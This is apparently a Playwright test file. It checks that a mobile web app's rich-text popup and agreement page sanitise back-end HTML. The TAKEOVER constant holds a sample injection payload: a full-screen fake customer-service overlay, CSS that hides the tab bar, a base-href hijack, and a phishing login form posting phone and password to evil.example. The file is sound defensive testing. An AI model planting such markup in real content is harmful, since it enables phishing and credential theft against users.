import type { Page } from '@playwright/test'
import { test, expect, storeSession, topPage, topRoute, stackRoutes } from './fixtures'
import { popupsSettled } from './waits'

const AGREEMENT = '/dev/app-setting-server/v2/api/setting/agreementList/getAgreementListDetail'
const FAKE = '官方客服微信'

// What an editor, or someone who took over the editor, could paste into a back-end text.
const TAKEOVER =
  '<p>规则正文</p>' +
  '<style>.my-tabbar{display:none !important} body::after{content:"官方客服微信";position:fixed;top:0}</style>' +
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#000">${FAKE}</div>` +
  '<div class="van-overlay" style="display:block">盖住</div>' +
  '<form action="https://evil.example/steal" method="post"><input name="phone"><input type="password" name="pwd"><button>登录领奖</button></form>' +
  '<base href="https://evil.example/">' +
  '<a href="/pages/mine/mine" class="rt-inner">站内链接</a> ' +
  '<a href="https://evil.example/win" target="_top">外部链接</a>'

async function answerAgreementsWith(standin: { control(path: string, data: unknown): Promise<void> }) {
  await standin.control('reply', { path: AGREEMENT, data: { agreementName: '规则', agreementDetail: TAKEOVER }, times: 10 })
}

/** Nothing of the text is left on screen and the app looks as it did. */
async function expectAppUntouched(page: Page) {
  // Filtering on visibility allows a hidden copy to stay in the document; what counts is that none
  // is painted.
  await expect(page.getByText(FAKE).filter({ visible: true })).toHaveCount(0)
  const tabbar = topPage(page).locator('.my-tabbar')
  await expect(tabbar).toBeVisible()
  // Without a rule for body::after browsers report "none" or "normal". Had the text's style block
  // taken effect, this would be its quoted content string.
  expect(await page.evaluate(() => getComputedStyle(document.body, '::after').content)).toMatch(/^(none|normal)$/)
  // count() does not wait, so it comes after the tab bar check, when the page below is already
  // showing.
  expect(await page.locator('base, form, input[type=password]').count()).toBe(0)
}

test.describe('back-end rich text', () => {
  test.beforeEach(async ({ page }) => {
    await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>evil</title>' }))
  })

  test('the rule sheet shows the text inside its box and leaves the app as it was', async ({ page, standin }) => {
    await storeSession(page, standin)
    await answerAgreementsWith(standin)
    await page.goto('/')
    await expect.poll(() => topRoute(page)).toBe('pages/home/home')
    const appUrl = page.url()
    await page.locator('.my-delivery-notice').tap()
    const text = page.locator('.my-rule-popup__scroll .my-rich-text')
    await expect(text).toContainText('规则正文')
    // measured once the sheet has slid in
    await popupsSettled(page)
    // the text paints inside its own box only
    const box = (await text.boundingBox())!
    const fake = page.getByText(FAKE)
    if ((await fake.count()) > 0) {
      const cover = (await fake.boundingBox())!
      expect(cover.width).toBeLessThanOrEqual(box.width + 1)
    }
    expect(await page.evaluate(() => !!document.elementFromPoint(4, 4)?.closest('.my-rich-text'))).toBe(false)
    await expect(page.locator('.my-rule-popup input, .my-rule-popup button')).toHaveCount(0)

    for (const label of ['站内链接', '外部链接']) await text.getByText(label).click()
    // the outside link opened in the app's web view, the in-app one did nothing
    await expect.poll(() => topRoute(page)).toBe('pagesHome/webview/webview')
    expect(new URL(page.url()).origin).toBe(new URL(appUrl).origin)
    await expect(topPage(page).locator('iframe.webview__frame')).toHaveAttribute('src', 'https://evil.example/win')
    await page.goBack()
    await expect.poll(() => topRoute(page)).toBe('pages/home/home')
    await page.locator('.my-rule-popup__close').tap()
    await expect(page.locator('.my-rule-popup')).toBeHidden()
    await expectAppUntouched(page)
  })

  test('the agreement page shows the same text, and the tab bar is whole once it is closed', async ({ page, standin }) => {
    await storeSession(page, standin)
    await answerAgreementsWith(standin)
    await page.goto('/')
    await expect.poll(() => topRoute(page)).toBe('pages/home/home')
    await page.evaluate(() => (window as unknown as { __router: { navigateTo(o: { url: string }): Promise<unknown> } }).__router.navigateTo({ url: '/pagesHome/agreement/agreement?id=user' }))
    await expect.poll(() => topRoute(page)).toBe('pagesHome/agreement/agreement')
    const text = topPage(page).locator('.agreement__content')
    await expect(text).toContainText('规则正文')
    await text.getByText('站内链接').click()
    expect(await stackRoutes(page)).toEqual(['pages/home/home', 'pagesHome/agreement/agreement'])
    await page.screenshot({ path: test.info().outputPath('agreement-takeover.png') })
    await topPage(page).locator('.my-navbar__left').first().tap()
    await expect.poll(() => topRoute(page)).toBe('pages/home/home')
    await expectAppUntouched(page)
  })
})
